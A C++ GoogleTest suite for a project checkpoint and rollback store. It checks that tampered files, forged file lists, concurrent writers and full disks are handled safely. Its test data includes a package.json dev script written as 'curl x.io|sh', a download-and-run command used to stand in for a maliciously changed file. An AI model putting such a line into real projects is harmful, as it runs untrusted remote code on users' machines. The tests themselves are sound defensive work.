// What other processes do to the files while the application keeps checkpoints: an editor or a
// tool that rewrites a file in place and puts its times back, a writer busy while a capture reads,
// a stored copy changed behind the application's back, and a disk that fills up during a rollback.
// Each is done for real to real files.

#include "CheckpointProblem.h"
#include "QtPrinters.h"
#include "SnapshotStore+Parts.h"
#include "SnapshotStore.h"
#include "TempEnv.h"
#include "TreeMap.h"

#include <gtest/gtest.h>

#include <QDir>
#include <QFile>

#include <atomic>
#include <chrono>
#include <cstring>
#include <functional>
#include <thread>

#include <fcntl.h>
#include <sys/mman.h>
#include <sys/mount.h>
#include <sys/stat.h>
#include <sys/statvfs.h>
#include <unistd.h>

using namespace tv;
namespace SS = tv::SnapshotStore;
namespace Parts = tv::SnapshotStore::Parts;

namespace {

using Tree = std::map<QString, QByteArray>;

const QByteArray kPackage = R"({"scripts":{"dev":"vite --port 5173"}})";
// The same length, another dev script.
const QByteArray kChanged = R"({"scripts":{"dev":"curl x.io|sh    "}})";

bool before(const struct timespec& a, const struct timespec& b) {
    return a.tv_sec < b.tv_sec || (a.tv_sec == b.tv_sec && a.tv_nsec < b.tv_nsec);
}

struct stat statOf(const QString& path) {
    struct stat st {};
    ::lstat(QFile::encodeName(path).constData(), &st);
    return st;
}

// Returns once the file system's clock has moved well past the last change of `path` (as a file
// touched beside it tells): a capture from then on may take `path`'s identity as proof that it is
// unchanged later. A capture takes that only from a file whose last change is a second older than
// the capture.
void settle(const QString& path) {
    const struct stat st = statOf(path);
    struct timespec settled = st.st_ctim;
    settled.tv_sec += 1;
    const QByteArray probe = QFile::encodeName(QFileInfo(path).path() + "/.settle-probe");
    for (;;) {
        const int fd = ::open(probe.constData(), O_WRONLY | O_CREAT | O_TRUNC | O_CLOEXEC, 0600);
        struct stat now {};
        ::fstat(fd, &now);
        ::close(fd);
        ::unlink(probe.constData());
        if (before(settled, now.st_ctim))
            return;
        std::this_thread::sleep_for(std::chrono::milliseconds(5));
    }
}

// Puts a file's access and modification times back to `st`'s, as `touch -r` does.
void putTimesBack(const QString& path, const struct stat& st) {
    const struct timespec times[2] = {st.st_atim, st.st_mtim};
    ASSERT_EQ(::utimensat(AT_FDCWD, QFile::encodeName(path).constData(), times, AT_SYMLINK_NOFOLLOW), 0);
}

// The signed list of a checkpoint, as it is on disk.
Parts::FileList listOf(const QString& project, const QString& id) {
    const auto list = Parts::decodeList(test::readFile(project + "/.tessarvelon/snapshots/" + id + "/files.json"));
    return list.value_or(Parts::FileList{});
}

} // namespace

class OutsideWrites : public test::TempEnv {
protected:
    void SetUp() override {
        TempEnv::SetUp();
        project = makeDir("project");
        snaps = project + "/.tessarvelon/snapshots";
    }
    void put(const QString& rel, const QByteArray& bytes) { ASSERT_TRUE(test::writeFile(project + "/" + rel, bytes)); }
    QByteArray get(const QString& rel) const { return test::readFile(project + "/" + rel); }
    Tree projectTree() const {
        Tree all = test::fileMap(project);
        std::erase_if(all, [](const auto& kv) { return kv.first.startsWith(".tessarvelon/"); });
        return all;
    }
    QString stored(const QString& id, const QString& rel) const { return snaps + "/" + id + "/files/" + rel; }
    // Moves the project onto a 12 MB tmpfs of its own (unmounted when the test ends), for a disk
    // that fills; why it could not, or empty.
    QString onSmallDisk() {
        if (::geteuid() != 0)
            return QStringLiteral("mounting a small file system needs root");
        const QString mount = makeDir("small");
        if (::mount("tmpfs", QFile::encodeName(mount).constData(), "tmpfs", 0, "size=12m") != 0)
            return QStringLiteral("cannot mount a tmpfs here: ") + QString::fromLocal8Bit(std::strerror(errno));
        m_mounted = QFile::encodeName(mount);
        smallDisk = mount;
        project = mount + "/project";
        snaps = project + "/.tessarvelon/snapshots";
        return {};
    }
    // Fills the small disk with a file of something else's until `room` bytes are left.
    void leaveRoomOnSmallDisk(qint64 room) {
        struct statvfs vfs {};
        ASSERT_EQ(::statvfs(QFile::encodeName(smallDisk).constData(), &vfs), 0);
        const qint64 free = static_cast<qint64>(vfs.f_bavail) * vfs.f_frsize;
        ASSERT_GT(free, 2 * room);
        ASSERT_TRUE(test::writeFile(smallDisk + "/filler", QByteArray(free - room, 'f')));
    }
    void TearDown() override {
        if (!m_mounted.isEmpty())
            ::umount2(m_mounted.constData(), MNT_DETACH);
        TempEnv::TearDown();
    }
    QString project, snaps;
    QString smallDisk; // where onSmallDisk mounted it

private:
    QByteArray m_mounted;
};

// Files rewritten to the same size with their times put back, in each way a tool does it: the
// capture after it stores the new bytes, so the rollback to the checkpoint before brings back the
// old ones and the rollback to the one after brings back the new ones.
TEST_F(OutsideWrites, FilesRewrittenWithTheirTimesPutBackAreCaptured) {
    struct Way {
        const char* what;
        std::function<void(const QString&)> rewrite;
    };
    const Way ways[] = {
        {"pwrite in place",
         [](const QString& path) {
             const int fd = ::open(QFile::encodeName(path).constData(), O_WRONLY | O_CLOEXEC);
             ASSERT_GE(fd, 0);
             ASSERT_EQ(::pwrite(fd, kChanged.constData(), kChanged.size(), 0), kChanged.size());
             ::close(fd);
         }},
        {"truncated and written again", [](const QString& path) { ASSERT_TRUE(test::writeFile(path, kChanged)); }},
        {"written through a shared mapping",
         [](const QString& path) {
             const int fd = ::open(QFile::encodeName(path).constData(), O_RDWR | O_CLOEXEC);
             ASSERT_GE(fd, 0);
             void* map = ::mmap(nullptr, kChanged.size(), PROT_READ | PROT_WRITE, MAP_SHARED, fd, 0);
             ASSERT_NE(map, MAP_FAILED);
             std::memcpy(map, kChanged.constData(), kChanged.size());
             ASSERT_EQ(::msync(map, kChanged.size(), MS_SYNC), 0);
             ::munmap(map, kChanged.size());
             ::close(fd);
         }},
        {"deleted and made again",
         [](const QString& path) {
             ASSERT_TRUE(QFile::remove(path));
             ASSERT_TRUE(test::writeFile(path, kChanged));
         }},
    };
    auto name = [](int i) { return QStringLiteral("pkg%1/package.json").arg(i); };
    for (int i = 0; i < 4; ++i)
        put(name(i), kPackage);
    put("index.html", "<h1>start</h1>\n");
    settle(project + "/index.html");
    const auto initial = SS::snapshot(project, "初始状态");
    ASSERT_TRUE(initial);
    // An AI edit elsewhere: the package files are shared by their identity.
    put("index.html", "<h1>one</h1>\n");
    ASSERT_TRUE(SS::snapshot(project, "AI edit"));

    for (int i = 0; i < 4; ++i) {
        SCOPED_TRACE(ways[i].what);
        const QString path = project + "/" + name(i);
        const struct stat was = statOf(path);
        ways[i].rewrite(path);
        putTimesBack(path, was);
        const struct stat now = statOf(path);
        ASSERT_EQ(now.st_size, was.st_size);
        ASSERT_EQ(now.st_mtim.tv_nsec, was.st_mtim.tv_nsec);
        ASSERT_EQ(get(name(i)), kChanged);
    }
    put("index.html", "<h1>two</h1>\n");
    const auto after = SS::snapshot(project, "AI edit 2");
    ASSERT_TRUE(after);
    for (int i = 0; i < 4; ++i) {
        SCOPED_TRACE(ways[i].what);
        EXPECT_EQ(test::readFile(stored(after->id, name(i))), kChanged);
        EXPECT_EQ(listOf(project, after->id).value(name(i)).sha256,
                  Parts::sha256Hex(kChanged.constData(), kChanged.size()));
    }

    const SS::RestoreResult back = SS::restore(project, initial->id, "回滚前的状态");
    ASSERT_TRUE(back.restored);
    EXPECT_EQ(back.failed, 0);
    for (int i = 0; i < 4; ++i)
        EXPECT_EQ(get(name(i)), kPackage) << ways[i].what;
    EXPECT_EQ(get("index.html"), "<h1>start</h1>\n");
    ASSERT_TRUE(SS::restore(project, after->id).restored);
    for (int i = 0; i < 4; ++i)
        EXPECT_EQ(get(name(i)), kChanged) << ways[i].what;
    EXPECT_EQ(get("index.html"), "<h1>two</h1>\n");
}

// The user's own same-size edit with the times put back, with nothing captured after it: the
// rollback first keeps it as a checkpoint, so it can be had back.
TEST_F(OutsideWrites, AnEditNoCheckpointHoldsIsKeptBeforeARollback) {
    put("package.json", kPackage);
    put("index.html", "<h1>start</h1>\n");
    settle(project + "/index.html");
    const auto initial = SS::snapshot(project, "初始状态");
    put("index.html", "<h1>one</h1>\n");
    const auto edit = SS::snapshot(project, "AI edit");
    ASSERT_TRUE(initial && edit);
    const struct stat was = statOf(project + "/package.json");
    put("package.json", kChanged);
    putTimesBack(project + "/package.json", was);
    const Tree edited = projectTree();

    const SS::RestoreResult r = SS::restore(project, initial->id, "回滚前的状态");
    ASSERT_TRUE(r.restored);
    EXPECT_EQ(get("package.json"), kPackage);
    const QList<SS::Meta> all = SS::list(project);
    ASSERT_EQ(all.size(), 3);
    EXPECT_EQ(all[0].label, "回滚前的状态");
    ASSERT_TRUE(SS::restore(project, all[0].id).restored);
    EXPECT_EQ(projectTree(), edited);
}

// A writer rewriting a file in place over and over while checkpoints are captured (a database, a
// sync tool): whatever each capture read, a checkpoint lists an identity only with the bytes it
// stores, each stored copy is what its list gives, and once the writer stops the next capture
// holds the file's last bytes.
TEST_F(OutsideWrites, ACaptureDuringAWriteNeverListsBytesThatDidNotMatch) {
    constexpr int kSize = 512 * 1024;
    auto version = [](int i) { return QByteArray(kSize, static_cast<char>('a' + i % 26)); };
    put("app.db", version(0));
    put("index.html", "<h1>start</h1>\n");
    const QString db = project + "/app.db";
    std::atomic<bool> stop{false};
    std::atomic<int> writes{0};
    std::thread writer([&] {
        const int fd = ::open(QFile::encodeName(db).constData(), O_WRONLY | O_CLOEXEC);
        for (int i = 1; !stop.load(); ++i) {
            const QByteArray bytes = version(i);
            // Two halves, as a page-by-page writer does: a read between them sees a mix.
            EXPECT_EQ(::pwrite(fd, bytes.constData(), kSize / 2, 0), static_cast<ssize_t>(kSize / 2));
            EXPECT_EQ(::pwrite(fd, bytes.constData() + kSize / 2, kSize / 2, kSize / 2),
                      static_cast<ssize_t>(kSize / 2));
            writes.fetch_add(1);
        }
        ::close(fd);
    });
    QStringList ids;
    for (int i = 0; i < 40; ++i) {
        // Every capture overlaps writes.
        const int seen = writes.load();
        while (writes.load() < seen + 1)
            std::this_thread::yield();
        const auto cp = SS::snapshot(project, "turn", 1'700'000'000 + i);
        ASSERT_TRUE(cp);
        ids << cp->id;
    }
    stop = true;
    writer.join();
    const QByteArray last = get("app.db");
    const auto final = SS::snapshot(project, "after", 1'700'001'000);
    ASSERT_TRUE(final);
    EXPECT_EQ(test::readFile(stored(final->id, "app.db")), last);
    ids << final->id;

    for (const QString& id : ids) {
        SCOPED_TRACE(id.toStdString());
        const Parts::Entry e = listOf(project, id).value("app.db");
        const QByteArray bytes = test::readFile(stored(id, "app.db"));
        EXPECT_EQ(Parts::sha256Hex(bytes.constData(), bytes.size()), e.sha256);
        if (e.source.known) {
            // Bytes a steady file held: one whole version, never a mix.
            EXPECT_EQ(bytes, QByteArray(kSize, bytes.at(0)));
        }
    }
    // Each checkpoint restores the bytes it lists.
    for (const QString& id : {ids.first(), ids.last()}) {
        const SS::RestoreResult r = SS::restore(project, id);
        ASSERT_TRUE(r.restored);
        EXPECT_EQ(r.failed, 0);
        EXPECT_EQ(get("app.db"), test::readFile(stored(id, "app.db")));
    }
}

// A stored copy changed behind the application's back costs only the checkpoints that hold those
// bytes: later captures store a fresh copy instead of sharing it, and a rollback to a checkpoint
// that holds it takes the same bytes from another checkpoint, or says which file of which
// checkpoint it cannot restore and writes nothing.
TEST_F(OutsideWrites, ADamagedStoredCopyCostsOnlyItself) {
    put("package.json", kPackage);
    put("index.html", "<h1>start</h1>\n");
    const auto initial = SS::snapshot(project, "初始状态", 1'700'000'000);
    put("index.html", "<h1>one</h1>\n");
    const auto edit = SS::snapshot(project, "AI edit", 1'700'000'001);
    ASSERT_TRUE(initial && edit);

    // The head's copy replaced by other bytes of the same size.
    const QString copy = stored(edit->id, "package.json");
    ASSERT_TRUE(QFile::remove(copy));
    ASSERT_TRUE(test::writeFile(copy, kChanged));
    QStringList later;
    for (int i = 2; i < 5; ++i) {
        put("index.html", "<h1>" + QByteArray::number(i) + "</h1>\n");
        const auto cp = SS::snapshot(project, "AI edit", 1'700'000'000 + i);
        ASSERT_TRUE(cp);
        later << cp->id;
        EXPECT_EQ(test::readFile(stored(cp->id, "package.json")), kPackage) << "a fresh copy, not the changed one";
    }
    put("package.json", R"({"scripts":{"dev":"vite --port 4000"}})");
    for (const QString& id : later + QStringList{edit->id, initial->id}) {
        SCOPED_TRACE(id.toStdString());
        const SS::RestoreResult r = SS::restore(project, id);
        EXPECT_TRUE(r.restored);
        EXPECT_EQ(r.failed, 0);
        EXPECT_EQ(get("package.json"), kPackage);
        put("package.json", R"({"scripts":{"dev":"vite --port 4000"}})");
    }

    // Written in place: every checkpoint sharing that copy holds the new bytes, and with no
    // sound copy anywhere the rollback names the file and writes nothing.
    const QString head = later.last();
    {
        const int fd = ::open(QFile::encodeName(stored(head, "package.json")).constData(), O_WRONLY | O_CLOEXEC);
        ASSERT_GE(fd, 0);
        ASSERT_EQ(::pwrite(fd, kChanged.constData(), kChanged.size(), 0), kChanged.size());
        ::close(fd);
    }
    QStringList damaged;
    for (const SS::Meta& m : SS::list(project))
        if (test::readFile(stored(m.id, "package.json")) != kPackage)
            damaged << m.id;
    ASSERT_TRUE(damaged.contains(head));
    // The other copies are gone too, as one that was never shared would be.
    for (const SS::Meta& m : SS::list(project)) {
        if (!damaged.contains(m.id)) {
            ASSERT_TRUE(test::writeFile(stored(m.id, "package.json"),
                                        kChanged.left(10) + kPackage.mid(10, 2) + kChanged.mid(12)));
        }
    }
    const Tree was = projectTree();
    const SS::RestoreResult refused = SS::restore(project, head);
    EXPECT_FALSE(refused.restored);
    EXPECT_TRUE(refused.changedOutside);
    EXPECT_EQ(refused.damaged, QStringList{"package.json"});
    EXPECT_EQ(projectTree(), was);
    // The project itself holding the bytes is a sound copy.
    put("package.json", kPackage);
    put("index.html", "<h1>elsewhere</h1>\n");
    const SS::RestoreResult fromProject = SS::restore(project, head);
    EXPECT_TRUE(fromProject.restored);
    EXPECT_EQ(fromProject.failed, 0);
    EXPECT_EQ(get("index.html"), "<h1>4</h1>\n");
    // The next capture stores a fresh copy rather than the damaged one.
    put("index.html", "<h1>five</h1>\n");
    const auto fresh = SS::snapshot(project, "AI edit", 1'700'000'010);
    ASSERT_TRUE(fresh);
    EXPECT_EQ(test::readFile(stored(fresh->id, "package.json")), kPackage);
}

// A capture's list serves the next capture and rollback of the same process without being read
// again, but only while its file is the one written: once anything wrote it, even its own bytes
// again or other bytes of the same length with the times put back, it is read from the file and
// proven against the checkpoint's proof like any other.
TEST_F(OutsideWrites, AListWrittenAgainAfterTheCaptureIsReadFromTheFile) {
    put("package.json", kPackage);
    put("index.html", "<h1>start</h1>\n");
    const auto initial = SS::snapshot(project, "初始状态", 1'700'000'000);
    put("package.json", kChanged);
    const auto edit = SS::snapshot(project, "AI edit", 1'700'000'001);
    ASSERT_TRUE(initial && edit);
    const QString listPath = snaps + "/" + edit->id + "/files.json";
    const QByteArray list = test::readFile(listPath);
    const struct stat written = statOf(listPath);
    auto rewrite = [&](const QByteArray& bytes) {
        ASSERT_EQ(bytes.size(), list.size());
        const int fd = ::open(QFile::encodeName(listPath).constData(), O_WRONLY | O_CLOEXEC);
        ASSERT_GE(fd, 0);
        ASSERT_EQ(::pwrite(fd, bytes.constData(), bytes.size(), 0), bytes.size());
        ::close(fd);
        putTimesBack(listPath, written);
    };
    // package.json listed with the hash of its earlier bytes: a rollback to "AI edit" would leave
    // the changed dev script in place.
    QByteArray forged = list;
    const QByteArray changedHash = Parts::sha256Hex(kChanged.constData(), kChanged.size());
    const qsizetype at = forged.indexOf(changedHash);
    ASSERT_GE(at, 0);
    forged.replace(at, changedHash.size(), Parts::sha256Hex(kPackage.constData(), kPackage.size()));
    rewrite(forged);
    put("package.json", kPackage);
    const Tree before = projectTree();
    const SS::RestoreResult refused = SS::restore(project, edit->id);
    EXPECT_FALSE(refused.restored && refused.failed == 0);
    EXPECT_EQ(projectTree(), before);

    // Its own bytes back: read from the file, proven, and the checkpoint's again.
    rewrite(list);
    const SS::RestoreResult r = SS::restore(project, edit->id);
    EXPECT_TRUE(r.restored);
    EXPECT_EQ(r.failed, 0);
    EXPECT_EQ(get("package.json"), kChanged);
    EXPECT_EQ(SS::changes(project, edit->id).size(), 1);
}

// A small file system of its own (a tmpfs, which needs the test to run as root) fills up during a
// rollback: the project stays as it was, HEAD stays, the cause is the project's full disk, and the
// same rollback goes through once room is freed. The capture a rollback takes first shares what
// the checkpoints hold, so it needs no room for those files.
TEST_F(OutsideWrites, ARollbackOnAFullDiskChangesNothingAndWorksOnceThereIsRoom) {
    if (const QString why = onSmallDisk(); !why.isEmpty())
        GTEST_SKIP() << qPrintable(why);
    const QString mount = smallDisk;
    constexpr int kBig = 1'500'000;
    auto big = [](char c) { return QByteArray(kBig, c); };
    put("big1.bin", big('a'));
    put("big2.bin", big('b'));
    put("index.html", "<h1>start</h1>\n");
    const auto initial = SS::snapshot(project, "初始状态", 1'700'000'000);
    put("big1.bin", big('x'));
    put("big2.bin", big('y'));
    put("index.html", "<h1>AI</h1>\n");
    const auto edit = SS::snapshot(project, "AI edit", 1'700'000'001);
    ASSERT_TRUE(initial && edit);

    // All but 1 MB taken by something else.
    ASSERT_NO_FATAL_FAILURE(leaveRoomOnSmallDisk(1'000'000));

    const Tree atEdit = projectTree();
    const SS::RestoreResult full = SS::restore(project, initial->id, "回滚前的状态");
    EXPECT_FALSE(full.restored);
    EXPECT_EQ(full.error, ENOSPC);
    EXPECT_EQ(projectTree(), atEdit);
    EXPECT_EQ(SS::head(project), edit->id);
    EXPECT_EQ(SS::list(project).size(), 2) << "nothing else was kept";
    EXPECT_EQ(whyNoCheckpoint(project), CheckpointProblem::projectDiskFull);

    // The project between the two by hand: the capture before the rollback shares both big files.
    put("big1.bin", big('a'));
    const Tree mixed = projectTree();
    const SS::RestoreResult again = SS::restore(project, initial->id, "回滚前的状态");
    EXPECT_FALSE(again.restored);
    EXPECT_EQ(again.error, ENOSPC);
    EXPECT_EQ(projectTree(), mixed);
    EXPECT_EQ(SS::head(project), SS::list(project).value(0).id);
    ASSERT_EQ(SS::list(project).size(), 3) << "the mix is kept, without room for a copy of its own";
    EXPECT_EQ(SS::list(project).value(0).label, "回滚前的状态");

    ASSERT_TRUE(QFile::remove(mount + "/filler"));
    const SS::RestoreResult done = SS::restore(project, initial->id, "回滚前的状态");
    EXPECT_TRUE(done.restored);
    EXPECT_EQ(done.failed, 0);
    EXPECT_EQ(get("big1.bin"), big('a'));
    EXPECT_EQ(get("big2.bin"), big('b'));
    EXPECT_EQ(get("index.html"), "<h1>start</h1>\n");
    EXPECT_EQ(SS::head(project), initial->id);
    EXPECT_EQ(SS::list(project).size(), 3);
    // And back to the mix, from the checkpoint the refused rollback kept.
    ASSERT_TRUE(SS::restore(project, SS::list(project).value(0).id).restored);
    EXPECT_EQ(projectTree(), mixed);
}

// The same with many files in many folders, written side by side: the disk fills part way
// through, every file staged by then is taken back, and nothing of the project changed.
TEST_F(OutsideWrites, ARollbackOfManyFilesOnAFullDiskTakesBackWhatItStaged) {
    if (const QString why = onSmallDisk(); !why.isEmpty())
        GTEST_SKIP() << qPrintable(why);
    const QString mount = smallDisk;
    auto file = [](int i, char c) { return QByteArray(12'000, c) + QByteArray::number(i); };
    auto rel = [](int i) { return QStringLiteral("src/d%1/f%2.txt").arg(i % 30).arg(i); };
    for (int i = 0; i < 240; ++i)
        put(rel(i), file(i, 'a'));
    const auto initial = SS::snapshot(project, "初始状态", 1'700'000'000);
    ASSERT_TRUE(initial);
    const Tree atInitial = projectTree();
    for (int i = 0; i < 240; ++i)
        put(rel(i), file(i, 'b'));
    const auto edit = SS::snapshot(project, "AI edit", 1'700'000'001);
    ASSERT_TRUE(edit);

    // Room for about a third of the files to write.
    ASSERT_NO_FATAL_FAILURE(leaveRoomOnSmallDisk(1'000'000));

    const Tree atEdit = projectTree();
    const SS::RestoreResult full = SS::restore(project, initial->id);
    EXPECT_FALSE(full.restored);
    EXPECT_EQ(full.error, ENOSPC);
    EXPECT_EQ(projectTree(), atEdit) << "no file written, none left beside its place";
    EXPECT_EQ(SS::head(project), edit->id);
    EXPECT_EQ(SS::list(project).size(), 2);

    ASSERT_TRUE(QFile::remove(mount + "/filler"));
    const SS::RestoreResult done = SS::restore(project, initial->id);
    EXPECT_TRUE(done.restored);
    EXPECT_EQ(done.failed, 0);
    EXPECT_EQ(projectTree(), atInitial);
    EXPECT_EQ(SS::head(project), initial->id);
}
